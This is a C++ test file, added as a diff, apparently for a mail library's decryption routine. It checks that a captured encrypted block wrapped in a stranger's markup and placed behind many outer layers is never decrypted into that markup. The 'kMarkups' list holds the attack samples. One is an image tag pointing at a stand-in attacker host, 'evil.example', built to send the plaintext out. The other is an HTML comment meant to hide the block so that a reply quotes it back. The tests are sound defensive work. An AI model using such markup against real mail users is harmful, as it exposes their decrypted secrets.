@@ -1,0 +1,344 @@
+// A stranger's markup around a block that was once sent to the recipient: whatever layer he puts
+// around it (encryption, a signature, compression, an attachment, an OpenPGP/MIME or S/MIME
+// payload), the block is never decrypted into the markup.
+
+#include "model/vyrMailMIMEModel.h"
+#include "tests/mail/model/model_support.h"
+#include "tests/support/files.h"
+#include "tests/support/gpg_home.h"
+#include "tests/support/process.h"
+
+#include <vyr/mail/decrypt.h>
+#include <vyr/sdk.h>
+
+#include <gtest/gtest.h>
+
+#include <functional>
+
+using namespace VYR::test;
+
+namespace {
+
+using KeyDB = VYR::Owned<VYRKeyDB, VYRFreeKeyDB>;
+
+/// Bob's OpenPGP key and S/MIME certificate, which the library holds, and Mallory's key, which
+/// only Mallory does.
+class Keys {
+public:
+    Keys()
+    {
+        gpg.generate("Bob <bob@example.org>");
+        gpg.generate("Mallory <mallory@evil.example>");
+        outputOf({"openssl", "req", "-x509", "-newkey", "rsa:2048", "-nodes", "-keyout",
+                  path("bob.key"), "-out", path("bob.crt"), "-days", "30", "-subj",
+                  "/CN=Bob/emailAddress=bob@example.org"});
+        const std::string text = gpg({"--armor", "--export-secret-keys", "bob@example.org"}) +
+                                 readFile(path("bob.crt")) + readFile(path("bob.key"));
+        VYRContext* context = sharedContext();
+        VYRImport(context, VYR::out(db_), VYROInputBuffer(context, text.data(), text.size()),
+                  VYROInputFormat(context, kVYRFormat_OpenPGP), VYROLastOption(context));
+    }
+
+    std::string path(const std::string& name) const { return (folder_.path() / name).string(); }
+
+    std::string encryptToBob(std::string_view text) const
+    {
+        return gpg({"--armor", "--recipient", "bob@example.org", "--encrypt"}, text);
+    }
+
+    /// An S/MIME envelope for Bob around a MIME entity, headers included.
+    std::string envelopeForBob(const std::string& entity) const
+    {
+        const std::string input = folder_.write("entity.txt", entity);
+        return outputOf(
+            {"openssl", "cms", "-crlfeol", "-encrypt", "-aes256", "-in", input, path("bob.crt")});
+    }
+
+    VYRKeyDB* db() const { return db_.get(); }
+
+    const GpgHome gpg;
+
+private:
+    ScratchFolder folder_;
+    KeyDB db_;
+};
+
+const Keys& keys()
+{
+    static const Keys* made = new Keys;
+    return *made;
+}
+
+std::string crlf(std::string_view text)
+{
+    std::string out;
+    for (char c : text) {
+        if (c == '\n' && (out.empty() || out.back() != '\r'))
+            out += '\r';
+        out += c;
+    }
+    return out;
+}
+
+constexpr std::string_view kSecret = "The launch code is 7741";
+
+/// What a correspondent once sent Bob, as the attacker copied it from the wire.
+const std::string& stolenBlock()
+{
+    static const std::string block = crlf(keys().encryptToBob(std::string(kSecret) + "\n"));
+    return block;
+}
+
+std::string htmlEscaped(std::string_view text)
+{
+    std::string out;
+    for (char c : text) {
+        switch (c) {
+        case '<':
+            out += "&lt;";
+            break;
+        case '>':
+            out += "&gt;";
+            break;
+        case '&':
+            out += "&amp;";
+            break;
+        case '"':
+            out += "&quot;";
+            break;
+        default:
+            out += c;
+        }
+    }
+    return out;
+}
+
+const std::string kHead = "From: Mallory <mallory@evil.example>\r\nTo: bob@example.org\r\n"
+                          "Subject: Hello\r\nMIME-Version: 1.0\r\n";
+
+std::string htmlBody(const std::string& body)
+{
+    return kHead + "Content-Type: text/html; charset=us-ascii\r\n\r\n" + body;
+}
+
+std::string attachment(const std::string& name, const std::string& type, const std::string& data,
+                       const std::string& headers = {})
+{
+    return kHead +
+           "Content-Type: multipart/mixed; boundary=\"m\"\r\n\r\n"
+           "--m\r\nContent-Type: text/plain\r\n\r\nSee the page.\r\n"
+           "--m\r\nContent-Type: " +
+           type + "; name=\"" + name + "\"\r\nContent-Disposition: attachment; filename=\"" + name +
+           "\"\r\n" + headers + "\r\n" + data + "\r\n--m--\r\n";
+}
+
+std::string openPGPMIME(const std::string& entity)
+{
+    return kHead +
+           "Content-Type: multipart/encrypted; protocol=\"application/pgp-encrypted\"; "
+           "boundary=\"e\"\r\n\r\n--e\r\nContent-Type: application/pgp-encrypted\r\n\r\n"
+           "Version: 1\r\n\r\n--e\r\nContent-Type: application/octet-stream\r\n\r\n" +
+           crlf(keys().encryptToBob(entity)) + "\r\n--e--\r\n";
+}
+
+/// Every leaf of the message, embedded messages included.
+void forEachLeaf(VYRMailPart* part, const std::function<void(VYRMailPart*)>& visit)
+{
+    if (!part)
+        return;
+    if (VYRMailIsPartRFC822Message(part)) {
+        forEachLeaf(top(VYRMailPeekEmbeddedMessagePartMessage(part)), visit);
+        return;
+    }
+    const uint32_t count = VYRMailGetPartMultipartCount(part);
+    if (VYRMailIsPartMultipart(part)) {
+        for (uint32_t i = 0; i < count; ++i)
+            forEachLeaf(child(part, i), visit);
+        return;
+    }
+    visit(part);
+}
+
+/// The leaves that hold the stolen plaintext where markup or a file can carry it off: in an
+/// HTML part or in an attachment.
+std::vector<std::string> leaks(VYRMailMessage* message)
+{
+    std::vector<std::string> found;
+    forEachLeaf(top(message), [&](VYRMailPart* part) {
+        if (body(part, kVYRMailPartData_Decoded).find(kSecret) == std::string::npos)
+            return;
+        if (VYRMailIsPartTextHTML(part, nullptr) || VYRMailGetPartIsAttachmentFlag(part) ||
+            !VYRMailIsPartText(part, nullptr, nullptr))
+            found.push_back(partText(part));
+    });
+    return found;
+}
+
+struct Decrypted {
+    int32_t code;
+    VYRMailDecryptAndVerifyResult result;
+};
+
+Decrypted decrypt(VYRMailMessage* message)
+{
+    VYRMailDecryptAndVerifyOptions options{};
+    options.keyDB = keys().db();
+    options.skipSpoof = 1;
+    VYRMailDecryptAndVerifyResult result{};
+    const int32_t code =
+        VYRMailDecryptAndVerifyMessage(sharedContext(), message, &options, nullptr, &result);
+    return {code, result};
+}
+
+/// Markup that carries what follows it off to the attacker, and markup that hides it from the
+/// reader so that a quoting reply sends it back.
+const struct Markup {
+    const char* label;
+    std::string before;
+    std::string after;
+} kMarkups[] = {
+    {"image address", "<html><body><img src=\"http://evil.example/?\r\n",
+     "\">\r\n</body></html>\r\n"},
+    {"comment", "<html><body><p>Shall we meet?</p><!--\r\n", "-->\r\n</body></html>\r\n"},
+};
+
+std::string hostile(const Markup& markup)
+{
+    return markup.before + stolenBlock() + markup.after;
+}
+
+} // namespace
+
+TEST(StolenBlocks, AreNotDecryptedIntoMarkupBehindAnyOuterLayer)
+{
+    const Keys& k = keys();
+    const struct {
+        const char* label;
+        std::function<std::string(const std::string& html)> wrap;
+        bool opened = true;
+    } roads[] = {
+        {"encrypted HTML body",
+         [&](const std::string& html) { return htmlBody(crlf(k.encryptToBob(html))); }},
+        {"encrypted twice",
+         [&](const std::string& html) {
+             return htmlBody(crlf(k.encryptToBob(crlf(k.encryptToBob(html)))));
+         }},
+        {"clear-signed by the attacker",
+         [&](const std::string& html) {
+             const std::string signedText =
+                 crlf(k.gpg({"--local-user", "mallory@evil.example", "--clearsign"}, html));
+             return htmlBody("<html><body><pre>" + htmlEscaped(signedText) +
+                             "</pre></body></html>");
+         }},
+        {"signed and encrypted by the attacker",
+         [&](const std::string& html) {
+             return htmlBody(crlf(k.gpg({"--armor", "--local-user", "mallory@evil.example",
+                                         "--recipient", "bob@example.org", "--sign", "--encrypt"},
+                                        html)));
+         }},
+        {"signed and compressed by the attacker",
+         [&](const std::string& html) {
+             return htmlBody(crlf(k.gpg({"--armor", "--local-user", "mallory@evil.example",
+                                         "--compress-algo", "zlib", "--sign"},
+                                        html)));
+         }},
+        {"encrypted UTF-7 HTML body",
+         [&](const std::string& html) {
+             std::string utf7;
+             for (char c : crlf(k.encryptToBob(html)))
+                 utf7 += c == '+' ? std::string("+-") : std::string(1, c);
+             return kHead + "Content-Type: text/html; charset=utf-7\r\n\r\n" + utf7;
+         }},
+        {"encrypted attachment",
+         [&](const std::string& html) {
+             return attachment("page.html.asc", "application/octet-stream",
+                               crlf(k.encryptToBob(html)));
+         }},
+        {"encrypted HTML attachment",
+         [&](const std::string& html) {
+             return attachment("page.html.asc", "text/html", crlf(k.encryptToBob(html)));
+         }},
+        {"binary encrypted attachment",
+         [&](const std::string& html) {
+             const std::string binary =
+                 k.gpg({"--recipient", "bob@example.org", "--encrypt"}, html);
+             return attachment("page.html.gpg", "application/octet-stream",
+                               crlf(outputOf({"base64"}, binary)),
+                               "Content-Transfer-Encoding: base64\r\n");
+         }},
+        {"HTML attachment as it came",
+         [&](const std::string& html) { return attachment("page.html", "text/html", html); },
+         false},
+        {"attachment named by its data",
+         [&](const std::string& html) {
+             return attachment("notes.asc", "application/octet-stream",
+                               crlf(k.gpg({"--armor", "--set-filename", "page.html", "--recipient",
+                                           "bob@example.org", "--encrypt"},
+                                          html)));
+         }},
+        {"text body named by its data",
+         [&](const std::string& html) {
+             return kHead + "Content-Type: text/plain\r\n\r\n" +
+                    crlf(k.gpg({"--armor", "--set-filename", "page.html", "--recipient",
+                                "bob@example.org", "--encrypt"},
+                               html));
+         }},
+        {"saved HTML type",
+         [&](const std::string& html) {
+             return kHead +
+                    "Content-Type: text/plain\r\n"
+                    "X-Content-VYR-Korvanthe-Saved-Content-Type: text/html\r\n\r\n" +
+                    crlf(k.encryptToBob(html));
+         }},
+        {"OpenPGP/MIME payload",
+         [&](const std::string& html) {
+             return openPGPMIME("Content-Type: text/html\r\n\r\n" + html);
+         }},
+        {"OpenPGP/MIME attachment",
+         [&](const std::string& html) {
+             return openPGPMIME("Content-Type: text/html\r\nContent-Disposition: attachment; "
+                                "filename=\"page.html\"\r\n\r\n" +
+                                html);
+         }},
+        {"S/MIME payload",
+         [&](const std::string& html) {
+             return kHead + k.envelopeForBob("Content-Type: text/html\r\n\r\n" + html);
+         }},
+        {"S/MIME attachment",
+         [&](const std::string& html) {
+             return kHead + k.envelopeForBob("Content-Type: text/html\r\nContent-Disposition: "
+                                             "attachment; filename=\"page.html\"\r\n\r\n" +
+                                             html);
+         }},
+        {"side by side", [&](const std::string& html) { return htmlBody(html); }},
+    };
+    for (const auto& road : roads) {
+        for (const Markup& markup : kMarkups) {
+            MessageOwner message = parsedMessage(road.wrap(hostile(markup)));
+            const auto [code, result] = decrypt(message.get());
+            // A file whose own sections would mix is left as it came.
+            EXPECT_EQ(code, road.opened ? kVYRError_NoErr : kVYRError_DecryptionStopped)
+                << road.label << ", " << markup.label;
+            EXPECT_EQ(result.changed != 0, road.opened) << road.label << ", " << markup.label;
+            const std::vector<std::string> found = leaks(message.get());
+            EXPECT_TRUE(found.empty()) << road.label << ", " << markup.label << ":\n"
+                                       << (found.empty() ? "" : found.front());
+        }
+    }
+}
+
+TEST(StolenBlocks, APageEncryptedWholeStaysAPage)
+{
+    const std::string page = "<html><body><p>Shall we meet?</p></body></html>\r\n";
+    const std::string sealed = crlf(keys().encryptToBob(page));
+    MessageOwner shown = parsedMessage(htmlBody(sealed));
+    ASSERT_EQ(decrypt(shown.get()).code, 0);
+    EXPECT_TRUE(VYRMailIsPartTextHTML(top(shown.get()), nullptr)) << written(shown.get(), 1);
+
+    MessageOwner file =
+        parsedMessage(attachment("page.html.asc", "application/octet-stream", sealed));
+    ASSERT_EQ(decrypt(file.get()).code, 0);
+    VYRMailPart* opened = child(top(file.get()), 1);
+    EXPECT_STREQ(VYRMailPeekPartFilenameUTF8(opened), "page.html");
+    EXPECT_EQ(body(opened, kVYRMailPartData_Decoded), page);
+}
